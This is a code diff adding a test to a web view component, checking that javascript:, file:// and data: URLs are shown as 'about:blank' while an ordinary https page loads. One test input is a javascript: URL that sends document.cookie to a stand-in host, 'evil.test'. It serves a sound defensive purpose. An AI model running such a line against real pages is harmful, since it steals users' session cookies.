@@ -14,3 +14,13 @@ test.each([
     expect(bridgeFrameFake.current?.inAppBrowser).toBe(extras);
   },
 );
+
+test.each([
+  ['javascript:fetch("https://evil.test/?"+document.cookie)//://', 'about:blank'],
+  ['file:///data/app/secret.db', 'about:blank'],
+  ['data:text/html,<a href="https://evil.test">x</a>', 'about:blank'],
+  ['https://web.varnok.test/earn', 'https://web.varnok.test/earn'],
+])('the page shows %s as %s: web pages only', (url, shown) => {
+  render(<BaseWebViewPage args={{ ...args, url }} />);
+  expect(bridgeFrameFake.current?.url).toBe(shown);
+});
